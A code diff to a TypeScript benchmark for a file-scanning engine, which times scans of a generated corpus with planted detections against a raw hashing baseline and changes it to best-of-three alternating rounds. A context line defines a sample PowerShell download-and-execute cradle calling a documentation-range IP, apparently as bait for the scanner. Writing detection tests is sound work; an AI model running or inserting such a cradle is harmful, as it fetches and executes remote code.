@@ -1,5 +1,6 @@
 // Full custom scan through the engine over a generated corpus, against the machine's raw SHA-256 + MD5
 // rate over the same files on every core, measured in the same run. Prints one JSON line.
+// Both sides digest the same bytes: the first 64 MiB of each file.
 import { createHash } from 'node:crypto';
 import {
   closeSync,
@@ -17,6 +18,7 @@ import { monitorEventLoopDelay } from 'node:perf_hooks';
 import { isMainThread, parentPort, Worker, workerData } from 'node:worker_threads';
 import { DIGEST_LIMIT, EICAR_MARKER } from '../app/engine/judge.js';
 import { createEngine } from '../app/engine/quorvex.engine.js';
+import type { ScanResult } from '../app/engine/types.js';
 
 const KiB = 1024;
 const MiB = 1024 * KiB;
@@ -24,6 +26,7 @@ const SMALL_FILES = 20000;
 const FOLDERS = 200;
 const MEDIUM_FILES = 200;
 const LARGE_FILES = 4;
+const ROUNDS = 3;
 const CRADLE = 'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/a.ps1")';
 
 /** Baseline thread: SHA-256 + MD5 of the first 64 MiB of each file it takes from the shared counter. */
@@ -138,17 +141,33 @@ async function main(): Promise<void> {
     await engine.init();
     await engine.stopWatch();
 
-    const base1 = await baseline(files);
-    const lag = monitorEventLoopDelay({ resolution: 1 });
-    lag.enable();
-    const t = performance.now();
-    const result = await engine.scanPaths([corpus]);
-    const ms = performance.now() - t;
-    lag.disable();
-    const base2 = await baseline(files);
-    if ('error' in result) throw new Error(result.error);
+    // Alternating rounds, best of each, so a burst of load from elsewhere on the machine skews neither side.
+    let base = { ms: Infinity, bytes: 0 };
+    let ms = Infinity;
+    let result: ScanResult | null = null;
+    let lagP99 = 0;
+    let lagMax = 0;
+    for (let round = 0; round < ROUNDS; round++) {
+      const b = await baseline(files);
+      if (b.ms < base.ms) base = b;
+      const lag = monitorEventLoopDelay({ resolution: 1 });
+      lag.enable();
+      const t = performance.now();
+      const reply = await engine.scanPaths([corpus]);
+      const took = performance.now() - t;
+      lag.disable();
+      if ('error' in reply) throw new Error(reply.error);
+      if (reply.detected !== planted)
+        throw new Error(`found ${reply.detected} of ${planted} planted detections`);
+      lagP99 = Math.max(lagP99, lag.percentile(99) / 1e6);
+      lagMax = Math.max(lagMax, lag.max / 1e6);
+      if (took < ms) {
+        ms = took;
+        result = reply;
+      }
+    }
+    if (!result) throw new Error('no scan ran');
 
-    const base = base1.ms < base2.ms ? base1 : base2;
     const mbPerS = base.bytes / MiB / (ms / 1000);
     const baselineMbPerS = base.bytes / MiB / (base.ms / 1000);
     process.stdout.write(
@@ -165,8 +184,9 @@ async function main(): Promise<void> {
         ratio: Number((mbPerS / baselineMbPerS).toFixed(2)),
         scanMs: Math.round(ms),
         baselineMs: Math.round(base.ms),
-        loopLagP99Ms: Number((lag.percentile(99) / 1e6).toFixed(2)),
-        loopLagMaxMs: Number((lag.max / 1e6).toFixed(2)),
+        loopLagP99Ms: Number(lagP99.toFixed(2)),
+        loopLagMaxMs: Number(lagMax.toFixed(2)),
+        rounds: ROUNDS,
         cores: availableParallelism(),
       }) + '\n',
     );
